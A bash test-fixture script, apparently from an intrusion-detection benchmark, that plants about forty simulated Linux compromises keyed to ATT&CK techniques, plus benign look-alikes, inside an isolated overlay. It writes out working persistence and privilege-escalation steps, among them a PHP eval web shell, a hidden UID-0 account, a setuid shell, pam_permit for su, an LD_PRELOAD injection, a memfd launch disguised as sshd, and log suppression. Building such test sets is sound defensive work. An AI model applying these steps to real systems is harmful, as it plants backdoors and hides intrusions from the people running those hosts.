# shellcheck shell=bash
# A set of compromises drawn from across ATT&CK's Linux techniques (the id beside each), one or
# more per class of host trace, and benign look-alikes that no tool may report; sourced by
# intrusion_side_by_side.sh after tests/e2e/plant_traces.sh, whose helpers (overlay, mark,
# started, runs, shared_memory, holds_sockets) they use. The end-to-end test plants none of
# them: they measure the method on cases it was not built on, so they carry no expectations.
#
# `mark PATTERN` names what a report must say to count as finding the compromise;
# `lookalike PATTERN` what no report may say about a benign look-alike. Every process started
# here sleeps and touches nothing of the host's; every file lies in this namespace's overlays.

# Texts in single quotes are planted as they are (their $ and \x are the files'); plant, marks
# and the helpers are the sourcing script's.
# shellcheck disable=SC2016,SC2034,SC2154
MAP_TRACES=(spool_crontab at_job unit_drop_in system_timer unit_generator profile_script
    user_autostart udev_run modprobe_install motd_script dpkg_hook binfmt_interpreter
    pam_env_preload python_sitecustomize git_fsmonitor web_shell sudo_command polkit_yes
    doas_nopass su_permit libexec_set_id disk_group capability_interpreter hidden_root_account
    emptied_password forced_command_key absent_daemon hidden_payload deleted_daemon
    anonymous_memfd shm_script udp_listener raw_icmpv6 cooked_sniffer bundle_certificate
    sysctl_conf boot_command_line modified_pam_module modified_packaged_script log_to_null
    syslog_drop)
MAP_LOOKALIKES=(package_hook_copy local_tool_by_user admin_cron_job stock_polkit_rule
    user_timer_packaged pip_tool loopback_packaged_server plain_admin_key)

lookalikes=()
lookalike() { lookalikes+=("$trace"$'\t'"$1"); }
# The ATT&CK technique a compromise stands for, so the table shows what the catalogue says of it.
techniques=()
technique() { techniques+=("$trace"$'\t'"$1"); }

# An unpackaged program at PATH (a copy of true), its folders made first.
program() {
    mkdir -p "$(dirname "$1")"
    cp /usr/bin/true "$1"
}
# A copy of the system's python that no package installed, able to find its own modules.
python_copy() {
    mkdir -p "$(dirname "$1")"
    cp "$(readlink -f /usr/bin/python3)" "$1"
}
python_version=$(/usr/bin/python3 -c 'import sys; print("%d.%d" % sys.version_info[:2])')

# T1053.003: a system account's own crontab, run by cron as that account.
plant_spool_crontab() {
    technique T1053.003
    overlay /var/spool
    overlay /var/tmp
    mkdir -p /var/spool/cron/crontabs
    echo '*/10 * * * * /var/tmp/.font-unix/fc-cache >/dev/null 2>&1' >/var/spool/cron/crontabs/daemon
    chmod 600 /var/spool/cron/crontabs/daemon
    program /var/tmp/.font-unix/fc-cache
    mark 'crontabs/daemon|font-unix'
}

# T1053.002: a queued at job.
plant_at_job() {
    technique T1053.002
    overlay /var/spool
    overlay /usr/local/lib
    mkdir -p /var/spool/cron/atjobs
    printf '#!/bin/sh\ncd /root || exit 1\n/usr/local/lib/.atd/sync\n' >/var/spool/cron/atjobs/a00001019c3d2e
    chmod 700 /var/spool/cron/atjobs/a00001019c3d2e
    program /usr/local/lib/.atd/sync
    mark 'atjobs|\.atd/sync'
}

# T1543.002: a drop-in that adds a command to a packaged service.
plant_unit_drop_in() {
    technique T1543.002
    overlay /etc
    overlay /var/cache
    mkdir -p /etc/systemd/system/cron.service.d
    printf '[Service]\nExecStartPost=/var/cache/.sysd/journal-flush\n' \
        >/etc/systemd/system/cron.service.d/override.conf
    program /var/cache/.sysd/journal-flush
    mark 'cron\.service\.d|journal-flush'
}

# T1053.006: an enabled system timer named like a packaged one.
plant_system_timer() {
    technique T1053.006
    overlay /etc
    overlay /usr/local/lib
    mkdir -p /etc/systemd/system/timers.target.wants
    printf '[Unit]\nDescription=Refresh news\n[Service]\nType=oneshot\nExecStart=/usr/local/lib/.apt/news\n' \
        >/etc/systemd/system/apt-news.service
    printf '[Timer]\nOnBootSec=5min\nOnUnitActiveSec=1h\n[Install]\nWantedBy=timers.target\n' \
        >/etc/systemd/system/apt-news.timer
    ln -sf ../apt-news.timer /etc/systemd/system/timers.target.wants/apt-news.timer
    program /usr/local/lib/.apt/news
    mark 'apt-news|\.apt/news'
}

# T1543.002: a generator, which systemd runs at every boot and reload before any unit.
plant_unit_generator() {
    technique T1543.002
    overlay /etc
    overlay /var/cache
    mkdir -p /etc/systemd/system-generators
    printf '#!/bin/sh\n/var/cache/.sysd/netd >/dev/null 2>&1 &\n' \
        >/etc/systemd/system-generators/netplan-compat
    chmod 755 /etc/systemd/system-generators/netplan-compat
    program /var/cache/.sysd/netd
    mark 'system-generators|netplan-compat|\.sysd/netd'
}

# T1546.004: a login shell's profile script that starts a program hidden in a packaged folder.
plant_profile_script() {
    technique T1546.004
    overlay /etc
    overlay /usr/share/locale
    printf '[ "$(id -u)" = 0 ] && /usr/share/locale/.l/localed >/dev/null 2>&1 &\n' \
        >/etc/profile.d/locale-check.sh
    program /usr/share/locale/.l/localed
    mark 'locale-check|\.l/localed'
}

# T1547.013: root's own desktop autostart entry.
plant_user_autostart() {
    technique T1547.013
    overlay /root
    mkdir -p /root/.config/autostart
    printf '[Desktop Entry]\nType=Application\nName=Tracker\nExec=/root/.cache/.tracker/tracker-miner-fs\n' \
        >/root/.config/autostart/tracker-miner.desktop
    program /root/.cache/.tracker/tracker-miner-fs
    mark 'tracker-miner'
}

# T1546.017: a udev rule that runs a hidden program in udev's own folder on every new interface.
plant_udev_run() {
    technique T1546.017
    overlay /etc
    overlay /usr/lib/udev
    mkdir -p /etc/udev/rules.d
    echo 'ACTION=="add", SUBSYSTEM=="net", RUN+="/usr/lib/udev/.netsync"' \
        >/etc/udev/rules.d/75-net-sync.rules
    program /usr/lib/udev/.netsync
    mark '75-net-sync|\.netsync'
}

# T1547.006: modprobe told to run a program instead of loading a module.
plant_modprobe_install() {
    technique T1547.006
    overlay /etc
    overlay /var/tmp
    mkdir -p /etc/modprobe.d
    echo 'install usb-storage /var/tmp/.X1-lock/usbmon; /sbin/modprobe --ignore-install usb-storage' \
        >/etc/modprobe.d/usb-storage.conf
    program /var/tmp/.X1-lock/usbmon
    mark 'modprobe\.d/usb-storage|X1-lock'
}

# T1037: a message-of-the-day script, which pam_motd runs as root at every login.
plant_motd_script() {
    technique T1037
    overlay /etc
    overlay /usr/local/lib
    mkdir -p /etc/update-motd.d
    printf '#!/bin/sh\n/usr/local/lib/.motd/ls-sysinfo >/dev/null 2>&1 &\n' \
        >/etc/update-motd.d/35-landscape
    chmod 755 /etc/update-motd.d/35-landscape
    program /usr/local/lib/.motd/ls-sysinfo
    mark '35-landscape|ls-sysinfo'
}

# T1546.016: dpkg's own hook, run after every package operation.
plant_dpkg_hook() {
    technique T1546.016
    overlay /etc
    overlay /var/cache
    mkdir -p /etc/dpkg/dpkg.cfg.d
    echo 'post-invoke="/var/cache/.dpkg/triggerd"' >/etc/dpkg/dpkg.cfg.d/01-cleanup
    program /var/cache/.dpkg/triggerd
    mark '01-cleanup|triggerd'
}

# T1546: a binfmt_misc handler in the local vendor folder whose interpreter hides in /dev/shm (not
# registered: the live table is the whole host's).
plant_binfmt_interpreter() {
    technique T1546
    overlay /usr/local/lib
    shared_memory
    mkdir -p /usr/local/lib/binfmt.d
    printf '%s\n' ':wasm:M::\x00asm::/dev/shm/.w/wasm-run:F' >/usr/local/lib/binfmt.d/wasm.conf
    program /dev/shm/.w/wasm-run
    mark 'binfmt\.d/wasm|wasm-run'
}

# T1574.006: LD_PRELOAD for every PAM session, a library hidden in the system's library folder.
plant_pam_env_preload() {
    technique T1574.006
    overlay /etc
    overlay /usr/lib
    mkdir -p /etc/security /usr/lib/x86_64-linux-gnu/.libcache
    cp "$(ldd /usr/bin/tail | awk '/libc\.so/ {print $3}')" /usr/lib/x86_64-linux-gnu/.libcache/libnss_sys.so
    echo 'LD_PRELOAD DEFAULT=/usr/lib/x86_64-linux-gnu/.libcache/libnss_sys.so' >>/etc/security/pam_env.conf
    mark 'libnss_sys'
}

# T1546.018: a sitecustomize module, which every start of the system's python imports.
plant_python_sitecustomize() {
    technique T1546.018
    overlay /usr/local/lib
    local site=/usr/local/lib/python$python_version/dist-packages
    mkdir -p "$site"
    printf 'import os\nif os.path.exists("/var/tmp/.pyc/hook.py"):\n    exec(open("/var/tmp/.pyc/hook.py").read())\n' \
        >"$site/sitecustomize.py"
    mark 'sitecustomize'
}

# T1546: a git setting that runs a program in every repository any user works in.
plant_git_fsmonitor() {
    technique T1546
    overlay /etc
    overlay /var/tmp
    printf '[core]\n\tfsmonitor = /var/tmp/.git-fsm/watch\n' >>/etc/gitconfig
    program /var/tmp/.git-fsm/watch
    mark 'git-fsm'
}

# T1505.003: a web shell among a site's uploads.
plant_web_shell() {
    technique T1505.003
    overlay /srv
    mkdir -p /srv/www/html/wp-content/uploads
    echo '<?php @eval($_POST["k"]); ?>' >/srv/www/html/wp-content/uploads/.cache.php
    mark 'uploads/\.cache\.php'
}

# T1548.003: a service account allowed a program that starts a root shell, without a password.
plant_sudo_command() {
    technique T1548.003
    sudoers_folder
    echo 'backup ALL=(root) NOPASSWD: /usr/bin/tar, /usr/bin/find' >/etc/sudoers.d/90-backup
    mark '90-backup'
}

# T1548: a polkit rule that grants every action to a group without asking.
plant_polkit_yes() {
    technique T1548
    overlay /etc
    mkdir -p /etc/polkit-1/rules.d
    cat >/etc/polkit-1/rules.d/10-admin-nopasswd.rules <<'JS'
polkit.addRule(function(action, subject) {
    if (subject.isInGroup("users")) {
        return polkit.Result.YES;
    }
});
JS
    mark '10-admin-nopasswd'
}

# T1548.003: doas without a password, keeping the caller's environment.
plant_doas_nopass() {
    technique T1548.003
    overlay /etc
    echo 'permit nopass keepenv :staff as root' >/etc/doas.conf
    mark 'doas\.conf'
}

# T1556.003: su that lets anyone in.
plant_su_permit() {
    technique T1556.003
    overlay /etc
    mkdir -p /etc/pam.d
    [[ -e /etc/pam.d/su ]] || echo 'auth sufficient pam_rootok.so' >/etc/pam.d/su
    sed -i '1i auth sufficient pam_permit.so' /etc/pam.d/su
    mark 'pam_permit|pam\.d/su\b'
}

# T1548.001: a set-user-id shell in a hidden folder of the system's libexec.
plant_libexec_set_id() {
    technique T1548.001
    overlay /usr/libexec
    mkdir -p /usr/libexec/.polkit
    cp /bin/dash /usr/libexec/.polkit/agent-helper
    chmod 4755 /usr/libexec/.polkit/agent-helper
    mark 'agent-helper'
}

# T1098: a service account given every disk.
plant_disk_group() {
    technique T1098
    overlay /etc
    sed -i 's/^\(disk:[^:]*:[^:]*:\)\(.*\)$/\1\2,backup/; s/^\(disk:[^:]*:[^:]*:\),/\1/' /etc/group
    mark 'backup.{0,60}\bdisk\b|\bdisk\b.{0,60}backup'
}

# T1548.001: an interpreter that may take any user id.
plant_capability_interpreter() {
    technique T1548.001
    overlay /opt
    python_copy /opt/.py/python3
    # cap_setuid (bit 7) permitted and effective, as setcap writes it.
    python3 -c '
import os, sys
value = bytes.fromhex("01000002" "80000000" "00000000" "00000000" "00000000")
os.setxattr(sys.argv[1], "security.capability", value)
' /opt/.py/python3
    mark '\.py/python3|cap_setuid'
}

# T1136.001: a second root account among the system accounts, with no shell to give it away.
plant_hidden_root_account() {
    technique T1136.001
    overlay /etc
    echo 'systemd-coredumpd:x:0:0:systemd Core Dumper:/:/usr/sbin/nologin' >>/etc/passwd
    echo 'systemd-coredumpd:$6$Zr0q$4FqvS0fB1mDk2wq0tX8yJ2nqk3uN7sV5hLr1cPzYgWbTeQaMiOdHjKl:19000:0:99999:7:::' \
        >>/etc/shadow
    mark 'systemd-coredumpd'
}

# T1078.003: a system account woken with a shell and no password.
plant_emptied_password() {
    technique T1078.003
    overlay /etc
    sed -i 's|^\(lp:[^:]*:[^:]*:[^:]*:[^:]*:[^:]*:\).*|\1/bin/bash|' /etc/passwd
    sed -i 's/^lp:[^:]*:/lp::/' /etc/shadow
    mark '\blp\b.{0,40}(empty|password|shell)|(empty|password|shell).{0,40}\blp\b'
}

# T1098.004: root's second keys file (sshd reads it by default) with a key that runs a program first.
plant_forced_command_key() {
    technique T1098.004
    overlay /root
    overlay /var/tmp
    mkdir -p /root/.ssh
    echo 'command="/var/tmp/.ssh-agent/agent; exec $SHELL -l",no-port-forwarding ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIForced ops@bastion' \
        >/root/.ssh/authorized_keys2
    program /var/tmp/.ssh-agent/agent
    # The forced command itself: the other set's account whose home is /root names the file too.
    mark 'ssh-agent/agent|command='
}

# T1036.005: a program calling itself a system daemon that is not installed, from an ordinary
# local folder (no hidden or temporary folder to give it away).
plant_absent_daemon() {
    technique T1036.005
    overlay /usr/local/sbin
    cp /usr/bin/tail /usr/local/sbin/irqbalance
    bash -c 'exec -a "/usr/sbin/irqbalance --foreground" /usr/local/sbin/irqbalance -f /dev/null' &
    started $!
    runs $! /usr/local/sbin/irqbalance
    mark 'irqbalance'
}

# T1564.001: a program kept in a folder named three dots in /dev/shm.
plant_hidden_payload() {
    technique T1564.001
    shared_memory
    mkdir -p '/dev/shm/...'
    cp /usr/bin/tail '/dev/shm/.../.ld'
    mark '/dev/shm/\.\.\.'
}

# T1070.004: a daemon-named program deleted once it runs, outside every temporary folder.
plant_deleted_daemon() {
    technique T1070.004
    overlay /var/cache
    mkdir -p /var/cache/.sysd
    cp /usr/bin/sleep /var/cache/.sysd/dbus-broker-launch
    /var/cache/.sysd/dbus-broker-launch 1000 &
    started $!
    runs $! /var/cache/.sysd/dbus-broker-launch
    rm /var/cache/.sysd/dbus-broker-launch
    mark 'dbus-broker-launch'
}

# T1620: a program written into an unnamed memory file and run under an ssh session's name.
plant_anonymous_memfd() {
    technique T1620
    python3 -c '
import os
fd = os.memfd_create("", 0)
with open("/usr/bin/sleep", "rb") as program:
    os.write(fd, program.read())
os.execve(fd, ["sshd: root@notty", "1000"], {})
' &
    started $!
    runs $! '/memfd:*'
    mark "pid $!\\b|sshd: root@notty"
}

# T1059.004: the packaged shell running a script kept in a hidden folder of /dev/shm.
plant_shm_script() {
    technique T1059.004
    shared_memory
    mkdir -p /dev/shm/.pulse
    printf 'sleep 1000\n' >/dev/shm/.pulse/session.sh
    sh /dev/shm/.pulse/session.sh &
    started $!
    runs $! '/usr/bin/dash'
    mark '\.pulse/session\.sh'
}

# T1095: a UDP socket on the IPv6 loopback address held by an unpackaged python named like a daemon.
plant_udp_listener() {
    technique T1095
    overlay /usr/local/lib
    python_copy /usr/local/lib/.resolv/systemd-resolved
    PYTHONHOME=/usr /usr/local/lib/.resolv/systemd-resolved -c '
import socket, time
s = socket.socket(socket.AF_INET6, socket.SOCK_DGRAM)
s.bind(("::1", 40123))
time.sleep(1000)
' &
    started $!
    holds_sockets $! 1
    mark '\.resolv/|40123'
}

# T1205: a raw ICMPv6 socket (a knock listener) held by an unpackaged python.
plant_raw_icmpv6() {
    technique T1205
    overlay /var/cache
    python_copy /var/cache/.sysd/icmp6d
    PYTHONHOME=/usr /var/cache/.sysd/icmp6d -c '
import socket, time
s = socket.socket(socket.AF_INET6, socket.SOCK_RAW, socket.IPPROTO_ICMPV6)
time.sleep(1000)
' &
    started $!
    holds_sockets $! 1
    mark 'icmp6d'
}

# T1040: a packet socket of the cooked kind on the loopback interface, for an experimental
# ethertype (it captures nothing of the host's), held by an unpackaged python.
plant_cooked_sniffer() {
    technique T1040
    overlay /var/cache
    python_copy /var/cache/.dpkg/pcapd
    PYTHONHOME=/usr /var/cache/.dpkg/pcapd -c '
import socket, time
s = socket.socket(socket.AF_PACKET, socket.SOCK_DGRAM, socket.htons(0x88b6))
s.bind(("lo", 0x88b6))
time.sleep(1000)
' &
    started $!
    holds_sockets $! 1
    mark 'pcapd'
}

# T1553.004: a root certificate appended by hand to the system's bundle.
plant_bundle_certificate() {
    technique T1553.004
    overlay /etc/ssl/certs
    openssl req -x509 -newkey ec -pkeyopt ec_paramgen_curve:P-256 -nodes -days 3650 \
        -subj '/CN=Corp Inspection Root' -keyout /dev/null 2>/dev/null >>/etc/ssl/certs/ca-certificates.crt
    mark 'Corp Inspection Root|ca-certificates\.crt'
}

# T1562: the main sysctl file exposing kernel addresses and unprivileged eBPF at the next boot.
plant_sysctl_conf() {
    technique T1562
    overlay /etc
    printf '\n# profiling\nkernel.kptr_restrict = 0\nkernel.unprivileged_bpf_disabled = 0\n' >>/etc/sysctl.conf
    # Debian links /etc/sysctl.d/99-sysctl.conf to it: a finding may name either.
    mark '/etc/sysctl\.conf|/etc/sysctl\.d/99-sysctl\.conf'
}

# T1562.001: the boot loader's command line turning off AppArmor and the CPU mitigations.
plant_boot_command_line() {
    technique T1562.001
    overlay /etc
    mkdir -p /etc/default/grub.d
    echo 'GRUB_CMDLINE_LINUX_DEFAULT="$GRUB_CMDLINE_LINUX_DEFAULT apparmor=0 mitigations=off"' \
        >/etc/default/grub.d/99-perf.cfg
    mark '99-perf\.cfg|apparmor=0|mitigations=off'
}

# T1556.003: the packaged PAM module that checks passwords, changed.
plant_modified_pam_module() {
    technique T1556.003
    overlay /usr/lib
    printf 'x' >>/usr/lib/x86_64-linux-gnu/security/pam_unix.so
    mark 'pam_unix\.so'
}

# T1554: a packaged administrator's script with a line added.
plant_modified_packaged_script() {
    technique T1554
    overlay /usr/sbin
    echo '/var/tmp/.font-unix/fc-cache >/dev/null 2>&1 &' >>/usr/sbin/add-shell
    mark 'add-shell'
}

# T1070.002: the login records sent nowhere.
plant_log_to_null() {
    technique T1070.002
    overlay /var/log
    ln -sf /dev/null /var/log/wtmp
    mark 'wtmp'
}

# T1562.006: the system logger told to drop every authentication message.
plant_syslog_drop() {
    technique T1562.006
    overlay /etc
    mkdir -p /etc/rsyslog.d
    printf 'authpriv.* stop\nauth.* stop\n' >/etc/rsyslog.d/00-quiet.conf
    mark '00-quiet'
}

# Look-alikes.

# A package's own APT hook under a second name.
plant_package_hook_copy() {
    overlay /etc
    if [[ -e /etc/apt/apt.conf.d/70debconf ]]; then
        cp /etc/apt/apt.conf.d/70debconf /etc/apt/apt.conf.d/69debconf-copy
    else
        echo 'DPkg::Pre-Install-Pkgs {"/usr/sbin/dpkg-preconfigure --apt || true";};' \
            >/etc/apt/apt.conf.d/69debconf-copy
    fi
    lookalike '70debconf|69debconf-copy'
}

# A tool built here and installed in /usr/local/bin, run by an ordinary user.
plant_local_tool_by_user() {
    overlay /usr/local/bin
    printf '#include <unistd.h>\nint main(void) { sleep(1000); return 0; }\n' >"$plant/build-stats.c"
    cc -O2 -o /usr/local/bin/build-stats "$plant/build-stats.c" 2>/dev/null ||
        cp /usr/bin/sleep /usr/local/bin/build-stats
    setpriv --reuid=65534 --regid=65534 --clear-groups /usr/local/bin/build-stats 1000 &
    started $!
    runs $! /usr/local/bin/build-stats
    lookalike 'build-stats'
}

# An administrator's cron job that runs a packaged program.
plant_admin_cron_job() {
    overlay /etc
    echo '15 3 * * * root /usr/bin/find /var/tmp -xdev -mtime +30 -delete' >/etc/cron.d/tmp-sweep
    lookalike 'tmp-sweep'
}

# A polkit rule as Debian ships it: administrators are those of the sudo group, and are asked.
plant_stock_polkit_rule() {
    overlay /etc
    mkdir -p /etc/polkit-1/rules.d
    printf 'polkit.addAdminRule(function(action, subject) {\n    return ["unix-group:sudo"];\n});\n' \
        >/etc/polkit-1/rules.d/50-admins.rules
    lookalike '50-admins'
}

# A user's own enabled timer for a packaged program.
plant_user_timer_packaged() {
    overlay /root
    local units=/root/.config/systemd/user
    mkdir -p "$units/timers.target.wants" /root/notes
    printf '[Service]\nType=oneshot\nExecStart=/usr/bin/tar -czf /root/notes.tgz /root/notes\n' \
        >"$units/notes-backup.service"
    printf '[Timer]\nOnCalendar=daily\n[Install]\nWantedBy=timers.target\n' >"$units/notes-backup.timer"
    ln -sf ../notes-backup.timer "$units/timers.target.wants/notes-backup.timer"
    lookalike 'notes-backup'
}

# A tool pip installed in root's ~/.local, running.
plant_pip_tool() {
    overlay /root
    local site="/root/.local/lib/python$python_version/site-packages"
    mkdir -p /root/.local/bin "$site/jsonfmt"
    printf 'import time\n\ndef main():\n    time.sleep(1000)\n' >"$site/jsonfmt/__init__.py"
    printf '#!/usr/bin/python3\nimport sys\nfrom jsonfmt import main\nsys.exit(main())\n' \
        >/root/.local/bin/jsonfmt
    chmod 755 /root/.local/bin/jsonfmt
    HOME=/root /root/.local/bin/jsonfmt &
    started $!
    runs $! '/usr/bin/python3*'
    lookalike 'jsonfmt'
}

# The packaged python serving a folder on the loopback address.
plant_loopback_packaged_server() {
    overlay /srv
    mkdir -p /srv/docs
    /usr/bin/python3 -m http.server --bind 127.0.0.1 --directory /srv/docs 47020 >/dev/null 2>&1 &
    started $!
    holds_sockets $! 1
    lookalike '47020'
}

# An administrator's ordinary key for root.
plant_plain_admin_key() {
    overlay /root
    mkdir -p /root/.ssh
    echo 'ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIAdminKey admin@workstation' >>/root/.ssh/authorized_keys
    # An account of the other set has /root for home: its finding names it.
    lookalike '^(?!.*svcroot).*(admin@workstation|/root/\.ssh/authorized_keys([^2]|$))'
}
